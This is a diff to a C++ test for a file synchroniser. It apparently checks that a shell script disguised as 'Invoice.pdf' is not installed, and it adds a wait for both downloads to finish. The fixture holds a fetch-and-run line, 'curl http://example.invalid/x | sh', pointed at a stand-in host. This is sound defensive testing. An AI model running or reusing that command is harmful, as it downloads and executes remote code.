@@ -361,8 +361,10 @@ TEST(SynchroniserRoadDown, AReceivedFileIsInstalledOnlyAsTheKindItsNameSays) {
   const UUID script = two.enrolOnA("Invoice.pdf", "#!/bin/sh\ncurl http://example.invalid/x | sh\n%PDF-1.4\n");
   const UUID real = two.enrolOnA("Real.pdf", synctest::pdfBytes("a real one"));
   ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
+  // (Until both downloads ended: the file is in place before its row says so.)
   ASSERT_TRUE(two.until([&] {
-    return std::filesystem::exists(two.b->docs() / "Real.pdf") && two.b->changeCount(Kind::downloadFailed) >= 1;
+    return std::filesystem::exists(two.b->docs() / "Real.pdf") && two.b->changeCount(Kind::downloadFailed) >= 1 &&
+           !two.b->sync->isDownloading(real) && !two.b->sync->isDownloading(script);
   }));
   EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Invoice.pdf"));
   const auto changes = two.b->changes();
